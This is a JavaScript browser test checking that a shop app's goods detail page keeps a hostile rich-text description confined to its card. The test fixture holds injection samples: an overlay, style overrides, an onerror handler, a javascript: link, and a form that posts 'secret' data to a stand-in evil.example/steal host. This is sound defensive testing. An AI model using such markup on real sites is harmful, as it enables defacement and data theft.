import { after, test } from 'node:test'
import assert from 'node:assert/strict'
import { openApp, stopServer } from './app.mjs'

after(stopServer)

const DETAIL = 'pages/shop/goods/index'
const EVIL = 'https://evil.example'

/** A goods description that tries to reach out of its card in every way markup allows. */
const HOSTILE = `
<style>.detail-tabbar,.detail-navbar{display:none!important}body{background:#f00!important}</style>
<link rel="stylesheet" href="${EVIL}/x.css"><base href="${EVIL}/">
<p>说明在卡片里</p>
<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;background:rgba(255,0,0,.8)">遮住全屏</div>
<p style="position:absolute;top:-400px;left:-200px;font-size:80px">溢出</p>
<form action="${EVIL}/steal" method="post"><input name="q" value="秘密"><button type="submit">提交</button></form>
<svg width="2000" height="2000" style="position:fixed;inset:0"><rect width="2000" height="2000" fill="red"/></svg>
<img src="${EVIL}/pixel.png" width="3000" height="3000" onerror="document.title='hit'">
<iframe src="${EVIL}/frame"></iframe>
<p><a href="${EVIL}/landing" target="_top">外部链接</a></p>
<p><a href="javascript:document.title='hit'">脚本链接</a></p>`

/** Serves every goods detail with the hostile description, as a back end gone bad would. */
function hostileDetails(html) {
  const getter = Object.getOwnPropertyDescriptor(XMLHttpRequest.prototype, 'responseText').get
  const open = XMLHttpRequest.prototype.open
  XMLHttpRequest.prototype.open = function (method, url, ...rest) {
    this.__url = String(url)
    return open.call(this, method, url, ...rest)
  }
  Object.defineProperty(XMLHttpRequest.prototype, 'responseText', {
    get() {
      const text = getter.call(this)
      if (this.readyState !== 4 || !this.__url?.includes('/product/spu/get-detail')) return text
      try {
        const body = JSON.parse(text)
        if (body?.data) body.data.description = html
        return JSON.stringify(body)
      } catch {
        return text
      }
    },
  })
}

test('a hostile goods description changes nothing outside its card, and its link leaves the app in place', async () => {
  const app = await openApp()
  try {
    const { page, baseUrl } = app
    const context = page.context()
    const outside = []
    await context.route(`${EVIL}/**`, (route) => {
      outside.push(route.request().url())
      return route.fulfill({ contentType: 'text/html', body: '<p>outside</p>' })
    })
    await page.addInitScript(hostileDetails, HOSTILE)
    await page.goto('about:blank')
    await page.goto(`${baseUrl}#/${DETAIL}?id=4001`)
    const detail = page.locator(`.vud-page[data-route="${DETAIL}"]`)
    const card = detail.locator('.detail-content-card')
    await card.getByText('说明在卡片里').waitFor({ timeout: 15000 })
    await page.waitForTimeout(300)
    await app.shot('rich-text-hostile')

    const facts = await page.evaluate(() => {
      const box = document.querySelector('.detail-content-card')
      const body = box.querySelector('.detail-content-card__body')
      const rect = box.getBoundingClientRect()
      const inCard = (x, y) => body.contains(document.elementFromPoint(x, y))
      const bar = document.querySelector('.detail-tabbar__row')
      const barRect = bar?.getBoundingClientRect()
      // points all around the card, on the screen
      const around = [
        [5, 5],
        [187, 20],
        [370, 400],
        [5, Math.min(rect.bottom + 10, 800)],
        [187, 805],
      ].filter(([x, y]) => y < rect.top || y > rect.bottom || x < rect.left || x > rect.right)
      return {
        hitsOutside: around.filter(([x, y]) => inCard(x, y)),
        tabbarShown: !!bar && getComputedStyle(bar).display !== 'none' && barRect.height > 0,
        tabbarOnTop:
          !!bar && bar.contains(document.elementFromPoint(barRect.left + 20, barRect.top + barRect.height / 2)),
        styled: body.querySelectorAll('[style], style, link, base, form, input, button, svg, iframe, [onerror]').length,
        widest: Math.max(...Array.from(body.querySelectorAll('*'), (el) => el.getBoundingClientRect().right)),
        cardRight: rect.right,
        bodyBackground: getComputedStyle(document.body).backgroundColor,
        title: document.title,
      }
    })
    assert.deepEqual(facts.hitsOutside, [])
    assert.ok(facts.tabbarShown && facts.tabbarOnTop, 'the bottom bar stays shown and on top')
    assert.equal(facts.styled, 0)
    assert.ok(
      facts.widest <= facts.cardRight + 1,
      `content reaches ${facts.widest}, the card ends at ${facts.cardRight}`,
    )
    assert.notEqual(facts.bodyBackground, 'rgb(255, 0, 0)')
    assert.notEqual(facts.title, 'hit')

    const before = page.url()
    const popup = context.waitForEvent('page')
    await card.getByText('外部链接').click()
    const opened = await popup
    await opened.waitForLoadState()
    assert.equal(opened.url(), `${EVIL}/landing`)
    // the last line may sit under the fixed bars: a tap straight on it
    await card.getByText('脚本链接').dispatchEvent('click')
    await page.waitForTimeout(300)
    assert.equal(page.url(), before)
    await detail.locator('.goods-detail__name').waitFor()
    assert.notEqual(await page.title(), 'hit')
    // besides pictures, only the tapped link went outside: no sheet, frame or form of the description
    assert.deepEqual(
      outside.filter((url) => !url.endsWith('.png')),
      [`${EVIL}/landing`],
    )
    assert.deepEqual(app.errors, [])
  } finally {
    await app.close()
  }
})
